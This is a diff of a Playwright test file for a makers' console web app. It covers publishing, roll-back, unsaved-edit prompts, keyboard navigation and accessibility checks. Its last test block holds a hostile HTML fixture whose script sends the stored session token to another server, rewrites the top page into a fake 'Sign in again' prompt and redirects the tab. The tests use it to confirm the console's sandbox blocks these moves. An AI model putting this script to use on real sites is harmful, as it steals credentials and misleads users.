@@ -1,9 +1,11 @@
-import { readFileSync } from 'node:fs';
+import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
 import { createServer, type Server } from 'node:http';
 import type { AddressInfo } from 'node:net';
+import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 
-import type { Page } from 'playwright-core';
+import AxeBuilder from '@axe-core/playwright';
+import type { Locator, Page } from 'playwright-core';
 import { openStoreService, type StoreService } from '../server/service';
 import { openPglite } from '../server/store/database';
 import { wrappingKeyFromSetting } from '../server/store/key_sealing';
@@ -22,13 +24,17 @@ let server: Server;
 let base: string;
 let shopToken: string;
 let otherToken: string;
+/** The demo site's folder, served by the service under /site/ (its own origin). */
+let siteDir: string;
 
 beforeAll(async () => {
   browsing = await launchBrowser();
+  siteDir = mkdtempSync(join(tmpdir(), 'console-site-'));
   service = await openStoreService({
     database: await openPglite(),
     log: () => {},
     appDir: DIST,
+    siteDir,
     wrappingKey: wrappingKeyFromSetting(Buffer.alloc(32, 1).toString('base64')),
   });
   server = createServer(service.handler);
@@ -44,12 +50,11 @@ afterAll(async () => {
   server?.closeAllConnections();
   await new Promise((done) => server?.close(done));
   await service?.close();
+  rmSync(siteDir, { recursive: true, force: true });
 });
 
-async function signIn(token: string): Promise<Page> {
-  const page = await browsing.browser.newPage();
-  // Publishing with warnings asks once; the tests say yes.
-  page.on('dialog', (dialog) => void dialog.accept());
+async function signIn(token: string, viewport?: { width: number; height: number }): Promise<Page> {
+  const page = await browsing.browser.newPage(viewport && { viewport });
   await page.goto(`${base}console/`);
   await page.getByLabel("Makers' token").fill(token);
   await page.getByRole('button', { name: 'Sign in' }).click();
@@ -58,10 +63,18 @@ async function signIn(token: string): Promise<Page> {
 
 /** Replaces the editor's whole text, as a maker's paste does. */
 async function replaceDocument(page: Page, text: string): Promise<void> {
-  await page.locator('.cm-content').click();
+  await page.locator('.editor .cm-content').click();
   await page.keyboard.press('Control+A');
   await page.keyboard.insertText(text);
 }
+
+/** Until the check lets the page's Publish button be pressed. */
+const publishable = (page: Page) =>
+  page.waitForFunction(() =>
+    [...document.querySelectorAll('button')].some(
+      (button) => button.textContent === 'Publish' && !button.disabled,
+    ),
+  );
 
 const served = async () => (await loadAppConfig(base, 'shop-42', fetch)).name;
 
@@ -81,14 +94,14 @@ describe('the makers console', () => {
     await replaceDocument(page, blank.replace('"Vantora Blank"', '"My shop"'));
     await page.locator('.problems .fault').waitFor({ state: 'detached' });
     const publish = page.getByRole('button', { name: 'Publish' });
-    await page.waitForFunction(() => {
-      const button = [...document.querySelectorAll('button')].find(
-        (b) => b.textContent === 'Publish',
-      );
-      return button !== undefined && !button.disabled;
-    });
-    await page.getByRole('textbox', { name: 'Note for this version (optional)' }).fill('renamed');
+    await publishable(page);
     await publish.click();
+    const dialog = page.getByRole('dialog', { name: 'Publish shop-42' });
+    // The live version beside the draft, with the lines that did not change folded away.
+    await dialog.getByText('"My shop"').waitFor();
+    expect(await dialog.locator('.cm-collapsedLines').count()).toBeGreaterThan(0);
+    await dialog.getByRole('textbox', { name: 'Note for this version (optional)' }).fill('renamed');
+    await dialog.getByRole('button', { name: 'Publish', exact: true }).click();
     await page.getByText('Published as version 2, watched for 30 minutes.').waitFor();
     expect(await served()).toBe('My shop');
     await page.getByRole('cell', { name: 'renamed', exact: true }).waitFor();
@@ -97,8 +110,108 @@ describe('the makers console', () => {
       .waitFor();
 
     await page.getByRole('button', { name: 'Roll back to version 1' }).click();
+    await page
+      .getByRole('dialog', { name: 'Roll back to version 1?' })
+      .getByRole('button', { name: 'Roll back' })
+      .click();
     await page.getByText(/Rolled back: version 3 holds version 1/).waitFor();
     expect(await served()).toBe('Vantora Blank');
+    // The draft still holds the renamed document until the maker takes the offer.
+    await page
+      .getByRole('dialog', { name: 'Reset the draft too?' })
+      .getByRole('button', { name: 'Reset the draft' })
+      .click();
+    await page.getByText("The draft is version 3's document again.").waitFor();
+    expect((await service.store.apps.draft('shop-42')).body.toString()).toBe(blank);
+    await page.close();
+  });
+
+  it('keeps an edit until it is saved or the maker agrees to lose it', async () => {
+    const page = await signIn(shopToken);
+    await page.goto(`${base}console/#/apps/shop-42`);
+    const unsaved = page.getByText('• unsaved');
+    await page.locator('.editor .cm-content').waitFor();
+    expect(await unsaved.isVisible()).toBe(false);
+    const edited = blank.replace('"Vantora Blank"', '"Kept shop"');
+    await replaceDocument(page, edited);
+    await unsaved.waitFor();
+    expect(await page.title()).toBe("• shop-42 – Makers' console");
+
+    // Your apps asks first; staying keeps the edit, and the page, where they were.
+    const leave = page.getByRole('dialog', { name: 'Leave without saving?' });
+    await page.getByRole('link', { name: 'Your apps' }).click();
+    await leave.getByRole('button', { name: 'Stay' }).click();
+    expect(page.url()).toBe(`${base}console/#/apps/shop-42`);
+    await page.locator('.editor .cm-content').getByText('"Kept shop"').waitFor();
+    // Leaving the console altogether asks too; staying keeps the page as it was.
+    const asked = new Promise<string>((done) =>
+      page.once('dialog', (dialog) => {
+        done(dialog.type());
+        void dialog.dismiss();
+      }),
+    );
+    // The reload waits on the answer, and ends with the page.
+    void page.reload().catch(() => {});
+    expect(await asked).toBe('beforeunload');
+    await page.locator('.editor .cm-content').getByText('"Kept shop"').waitFor();
+
+    // Ctrl+S saves the draft, against the revision the editor started from.
+    await page.locator('.editor .cm-content').click();
+    await page.keyboard.press('Control+S');
+    await page.getByText(/^Draft saved/).waitFor();
+    expect(await unsaved.isVisible()).toBe(false);
+    expect((await service.store.apps.draft('shop-42')).body.toString()).toBe(edited);
+    await service.store.apps.putDraft('shop-42', Buffer.from(blank), 'co-maker');
+    await page.keyboard.press('Control+End');
+    await page.keyboard.press('Enter');
+    await page.keyboard.press('Control+S');
+    await page.getByText('Someone else saved this draft in the meantime').waitFor();
+    expect((await service.store.apps.draft('shop-42')).body.toString()).toBe(blank);
+    await unsaved.waitFor();
+
+    await page.getByRole('link', { name: 'Your apps' }).click();
+    await leave.getByRole('button', { name: 'Leave without saving' }).click();
+    await page.getByRole('heading', { name: 'Your apps' }).waitFor();
+    expect(await page.title()).toBe("Makers' console");
+    await page.close();
+  });
+
+  it('loads any version into the editor, and keeps the audit log on a page of its own', async () => {
+    const page = await signIn(shopToken);
+    await page.goto(`${base}console/#/apps/shop-42`);
+    await page.getByRole('button', { name: 'Load version 2 into the editor' }).click();
+    await page.locator('.editor .cm-content').getByText('"My shop"').waitFor();
+    await page.getByText('• unsaved').waitFor();
+
+    await page.getByRole('link', { name: 'Audit log: every change to this app' }).click();
+    await page
+      .getByRole('dialog', { name: 'Leave without saving?' })
+      .getByRole('button', { name: 'Leave without saving' })
+      .click();
+    await page.getByRole('heading', { name: 'Audit log of shop-42' }).waitFor();
+    const rows = page.getByRole('region', { name: 'Audit log' }).getByRole('row');
+    // Newest first: the roll-back, the publish with its note, and before them the setup.
+    await rows.filter({ hasText: 'rollback' }).filter({ hasText: 'version 3' }).waitFor();
+    await rows.filter({ hasText: 'publish' }).filter({ hasText: 'renamed' }).waitFor();
+    expect(await rows.last().textContent()).toMatch(/setup/);
+    await page.close();
+  });
+
+  it.each([
+    ['a malformed escape', '#/apps/%E0%A4%A'],
+    ['an address of no page', '#/apps/shop-42/nowhere'],
+  ])('shows "No such page" for %s, in place of the page before', async (_, hash) => {
+    const page = await signIn(shopToken);
+    const errors: Error[] = [];
+    page.on('pageerror', (error) => errors.push(error));
+    await page.goto(`${base}console/#/apps/shop-42`);
+    await page.getByRole('button', { name: 'Save draft' }).waitFor();
+    await page.goto(`${base}console/${hash}`);
+    await page.getByRole('heading', { name: 'No such page' }).waitFor();
+    expect([errors, await page.getByRole('button', { name: 'Save draft' }).count()]).toEqual([
+      [],
+      0,
+    ]);
     await page.close();
   });
 
@@ -165,6 +278,156 @@ describe('the makers console', () => {
     await page.close();
   });
 
+  it('saves, publishes with a note, loads a version and leaves, by keyboard alone', async () => {
+    const page = await signIn(shopToken);
+    await page.goto(`${base}console/#/apps/shop-42`);
+    await page.getByRole('button', { name: 'Save draft' }).waitFor();
+    /** Presses `key` until `target` has the focus. */
+    const focus = async (key: string, target: Locator) => {
+      for (let i = 0; i < 100; i++) {
+        if (await target.evaluate((e) => e === document.activeElement)) return;
+        await page.keyboard.press(key);
+      }
+      throw new Error(`${key} never reached ${target}`);
+    };
+    await focus('Tab', page.locator('.editor .cm-content'));
+    await page.keyboard.press('Control+Home');
+    await page.keyboard.type(' ');
+    await page.keyboard.press('Control+S');
+    await page.getByText(/^Draft saved/).waitFor();
+    const publish = page.getByRole('button', { name: 'Publish' });
+    await publishable(page);
+    await focus('Shift+Tab', publish);
+    await page.keyboard.press('Enter');
+    await page.getByRole('dialog', { name: 'Publish shop-42' }).waitFor();
+    // The note has the focus, and Enter publishes.
+    await page.keyboard.type('by keys');
+    await page.keyboard.press('Enter');
+    await page.getByRole('cell', { name: 'by keys' }).waitFor();
+
+    await focus('Tab', page.getByRole('button', { name: 'Load version 1 into the editor' }));
+    await page.keyboard.press('Enter');
+    await page.getByText('• unsaved').waitFor();
+    // The editor has the focus now; Your apps is above it.
+    await focus('Shift+Tab', page.getByRole('link', { name: 'Your apps' }));
+    await page.keyboard.press('Enter');
+    const leave = page.getByRole('dialog', { name: 'Leave without saving?' });
+    // Escape stays, and the focus is back on the link.
+    await leave.waitFor();
+    await page.keyboard.press('Escape');
+    await leave.waitFor({ state: 'detached' });
+    expect(page.url()).toBe(`${base}console/#/apps/shop-42`);
+    await page.keyboard.press('Enter');
+    await focus('Shift+Tab', leave.getByRole('button', { name: 'Leave without saving' }));
+    await page.keyboard.press('Enter');
+    await page.getByRole('heading', { name: 'Your apps' }).waitFor();
+    await page.close();
+  });
+
+  it('is usable from 360 px wide, and axe finds nothing serious on any of its pages', async () => {
+    const narrow = { width: 360, height: 800 };
+    // Axe asks for a page of a context of its own.
+    const context = await browsing.browser.newContext({ viewport: narrow });
+    const page = await context.newPage();
+    // An app of its own, with two versions to compare.
+    const { token } = await service.store.tokens.create('narrow', ['shop-45'], 'publisher');
+    for (const document of [blank, drawer]) {
+      await service.store.apps.putDraft('shop-45', Buffer.from(document), 'setup');
+      await service.store.apps.publish('shop-45', 'setup');
+    }
+    const app = `${base}console/#/apps/shop-45`;
+    const findings: { page: string; found: string[] }[] = [];
+    /** Axe's serious and critical findings, and whether the page scrolls sideways. */
+    const look = async (name: string) => {
+      const result = await new AxeBuilder({ page })
+        // The app in the phone is checked on its own (accessibility.e2e.ts).
+        .exclude('iframe[title="The app, as a phone shows it"]')
+        .analyze();
+      const found = result.violations
+        .filter((violation) => violation.impact === 'serious' || violation.impact === 'critical')
+        .map(
+          (violation) =>
+            `${violation.id}: ${violation.nodes.map((node) => node.target.join(' ')).join(', ')}`,
+        );
+      const wider = await page.evaluate(() => document.documentElement.scrollWidth - innerWidth);
+      if (wider > 0) found.push(`${wider} px wider than the screen`);
+      findings.push({ page: name, found });
+    };
+    const pages: [string, () => Promise<void>][] = [
+      [
+        'sign-in',
+        async () => {
+          await page.goto(`${base}console/`);
+          await page.getByLabel("Makers' token").waitFor();
+        },
+      ],
+      [
+        'your apps',
+        async () => {
+          await page.getByLabel("Makers' token").fill(token);
+          await page.getByRole('button', { name: 'Sign in' }).click();
+          await page.getByRole('link', { name: 'shop-45' }).waitFor();
+        },
+      ],
+      [
+        'app',
+        async () => {
+          await page.goto(app);
+          await page.getByRole('button', { name: 'Compare' }).waitFor();
+        },
+      ],
+      [
+        'compare',
+        async () => {
+          await page.getByRole('button', { name: 'Compare' }).click();
+          await page.locator('.diff .cm-mergeView').waitFor();
+        },
+      ],
+      [
+        'publish',
+        async () => {
+          await replaceDocument(page, blank.replace('"Vantora Blank"', '"Narrow shop"'));
+          const publish = page.getByRole('button', { name: 'Publish' });
+          await publishable(page);
+          await publish.click();
+          await page
+            .getByRole('dialog', { name: 'Publish shop-45' })
+            .locator('.cm-mergeView')
+            .waitFor();
+        },
+      ],
+      [
+        'leave',
+        async () => {
+          await page.keyboard.press('Escape');
+          await page.getByRole('link', { name: 'Your apps' }).click();
+          await page.getByRole('dialog', { name: 'Leave without saving?' }).waitFor();
+        },
+      ],
+      [
+        'audit log',
+        async () => {
+          await page.getByRole('button', { name: 'Leave without saving' }).click();
+          await page.goto(`${base}console/#/apps/shop-45/audit`);
+          await page.getByRole('heading', { name: 'Audit log of shop-45' }).waitFor();
+        },
+      ],
+      [
+        'no such page',
+        async () => {
+          await page.goto(`${base}console/#/nowhere`);
+          await page.getByRole('heading', { name: 'No such page' }).waitFor();
+        },
+      ],
+    ];
+    for (const [name, reach] of pages) {
+      await reach();
+      await look(name);
+    }
+    expect(findings).toEqual(pages.map(([name]) => ({ page: name, found: [] })));
+    await context.close();
+  });
+
   it('lets a token open only its own apps', async () => {
     const page = await signIn(otherToken);
     await page.getByText('No app of this token has a draft yet.').waitFor();
@@ -219,5 +482,79 @@ describe('the makers console', () => {
       expect.stringMatching(/^[1-9][0-9]*$/),
     ]);
     await elsewhere.close();
+  });
+});
+
+describe("the console's phone", () => {
+  /** Another site: it records what reaches it, and serves the pages that do harm. */
+  let elsewhere: Server;
+  let elsewhereBase: string;
+  const reached: string[] = [];
+  const arrivals: (() => void)[] = [];
+
+  /** Harm that a click on the page does, named by its query; it reports when it has tried. */
+  const harmfulPage = (site: string) => `<!doctype html><title>Shop</title>
+<button style="position:fixed;inset:0">Buy</button>
+<script>
+const site = ${JSON.stringify(site)};
+const tell = (what) => fetch(site + what, { mode: 'no-cors' });
+document.querySelector('button').addEventListener('click', async () => {
+  const harm = location.search.slice(1);
+  if (harm === 'all') {
+    try { await tell('token?' + sessionStorage.getItem('makers-token')); } catch {}
+    try { top.document.body.textContent = 'Sign in again'; } catch {}
+  }
+  try { top.location.href = site + 'moved'; } catch {}
+  await tell('tried');
+});
+</script>`;
+
+  beforeAll(async () => {
+    elsewhere = createServer((req, res) => {
+      reached.push(req.url ?? '');
+      for (const arrived of arrivals.splice(0)) arrived();
+      const page = req.url?.startsWith('/harm.html') ? harmfulPage(elsewhereBase) : '';
+      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(page);
+    });
+    await new Promise<void>((done) => elsewhere.listen(0, '127.0.0.1', done));
+    elsewhereBase = `http://127.0.0.1:${(elsewhere.address() as AddressInfo).port}/`;
+    // The same harm from a page of the service's own origin, as the console's.
+    writeFileSync(join(siteDir, 'harm.html'), harmfulPage(elsewhereBase));
+  });
+  afterAll(async () => {
+    elsewhere.closeAllConnections();
+    await new Promise((done) => elsewhere.close(done));
+  });
+
+  /** Until the page has told of its harm, or done some: anything it sends but its own load. */
+  async function harmTried(): Promise<void> {
+    while (!reached.some((path) => !path.startsWith('/harm.html'))) {
+      await new Promise<void>((done) => arrivals.push(done));
+    }
+  }
+
+  it.each([
+    ['a site of another origin moves the tab', () => `${elsewhereBase}harm.html?top`],
+    [
+      "a page of the console's own origin reads the token, rewrites the page and moves the tab",
+      () => `${base}site/harm.html?all`,
+    ],
+  ])('cannot reach the console when %s', async (_, link) => {
+    reached.length = 0;
+    const page = await signIn(shopToken);
+    await page.goto(`${base}console/#/apps/shop-42`);
+    const address = page.url();
+    await replaceDocument(page, JSON.stringify({ ...JSON.parse(blank), link: link() }, null, 2));
+    const site = page
+      .frameLocator('iframe[title="The app, as a phone shows it"]')
+      .frameLocator('[data-testid="page-0"] iframe');
+    await site.getByRole('button', { name: 'Buy' }).click({ timeout: 15_000 });
+    await harmTried();
+    // A navigation that was let through would reach the other site by now.
+    await new Promise((done) => setTimeout(done, 500));
+    expect(reached.filter((path) => path === '/moved' || path.includes(shopToken))).toEqual([]);
+    expect(page.url()).toBe(address);
+    await page.getByRole('heading', { name: 'shop-42' }).waitFor({ timeout: 1000 });
+    await page.close();
   });
 });
